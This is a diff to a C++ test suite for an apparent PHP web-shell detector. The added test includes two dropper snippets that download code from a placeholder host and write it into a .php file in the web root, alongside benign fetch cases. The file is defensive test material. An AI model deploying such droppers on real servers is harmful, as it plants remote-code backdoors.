@@ -180,6 +180,22 @@ TEST(RemoteAdmin, ScriptsOfOtherLanguagesUnderAPhpName) {
     });
 }
 
+TEST(RemoteAdmin, DroppersOfFetchedPages) {
+    ExpectCases({
+        {"<?php function get($u) { $c = curl_init($u); curl_setopt($c, CURLOPT_RETURNTRANSFER, 1);\n"
+         "return curl_exec($c); }\n$p = $_SERVER['DOCUMENT_ROOT'] . '/x.php';\n$t = get('https://paste.example/raw/1');\n"
+         "$h = fopen($p, 'w'); fwrite($h, $t); fclose($h);",
+         "php.fetched-script-written"},
+        {"<?php file_put_contents('cache.php', file_get_contents('http://example.com/a.txt'));",
+         "php.fetched-script-written"},
+        // Feeds and pages fetched into data files; a settings page written from the page's own values.
+        {"<?php file_put_contents('cache/feed.xml', file_get_contents('https://example.com/rss'));", ""},
+        {"<?php $h = fopen($root . '/page.html', 'w'); fwrite($h, curl_exec($c));", ""},
+        {"<?php $h = fopen($dir . '/x.php' . '.bak', 'w'); fwrite($h, curl_exec($c));", ""},
+        {"<?php $h = fopen('config.php', 'w'); fwrite($h, $settings); $v = file_get_contents('https://example.com/v');", ""},
+    });
+}
+
 TEST(RemoteAdmin, PagesOfOtherServersUnderAPhpName) {
     struct Typed {
         const char* type;
